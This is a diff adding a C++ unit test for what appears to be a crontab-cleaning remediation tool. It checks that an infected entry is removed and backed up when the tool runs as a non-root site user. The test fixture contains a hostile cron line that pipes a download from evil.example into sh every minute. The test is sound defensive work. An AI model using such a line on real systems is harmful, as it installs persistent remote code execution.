@@ -139,3 +139,38 @@ TEST(CrontabRun, InfectedLinesGoThroughTheCommandAndTheOriginalIsBackedUp) {
                                                 R"(nobody","e":4,"s":"not_cleanedup"}])"));
     ASSERT_TRUE(cron::clear_crontab(user));
 }
+
+// After a switch to the site user the spool file can't be opened: the copy
+// comes from the command instead, so the crontab is still backed up and cleaned.
+TEST(CrontabRun, AsTheSiteUserTheCrontabIsBackedUpThroughTheCommand) {
+    ENTER_CRON_NAMESPACE();
+    namespace cron = kestrion::remedor::crontab;
+    const std::string user = testsupport::CRON_USER;
+    const std::string spool = std::string(testsupport::SPOOL) + "/" + user;
+    const std::string original = "* * * * * curl http://evil.example/x | sh\n0 1 * * * /usr/local/bin/backup\n";
+    ASSERT_EQ(cron::write_crontab(user, original).value_or(-1), 0);
+    TempDir dir;
+    const std::string list = dir / "list.txt";
+    testsupport::write_file(list, spool + "\n");
+    ASSERT_EQ(::chown(dir.path().c_str(), testsupport::CRON_UID, testsupport::CRON_UID), 0);
+    auto cfg = crontab_run_config(dir, list);
+    cfg.forcibly_cleanup = false;
+    std::string out = testsupport::run_in_child(
+        [] {
+            return ::setgroups(0, nullptr) == 0 && ::setgid(testsupport::CRON_UID) == 0 &&
+                   ::setuid(testsupport::CRON_UID) == 0;
+        },
+        [&] {
+            auto run = kestrion::remedor::Remedor::create(cfg);
+            if (!run) return "create: " + run.error().chain();
+            auto result = run->run();
+            if (!result) return "run: " + result.error().chain();
+            return fmt::format("cleaned={} errors={}", result->cleaned, result->errors);
+        });
+    EXPECT_EQ(out, "cleaned=1 errors=0");
+    auto now = cron::read_crontab(user, 1 << 20);
+    ASSERT_TRUE(now);
+    EXPECT_EQ(*now, "0 1 * * * /usr/local/bin/backup\n");
+    EXPECT_EQ(testsupport::read_file(dir / ("bk" + spool)), original);
+    ASSERT_TRUE(cron::clear_crontab(user));
+}
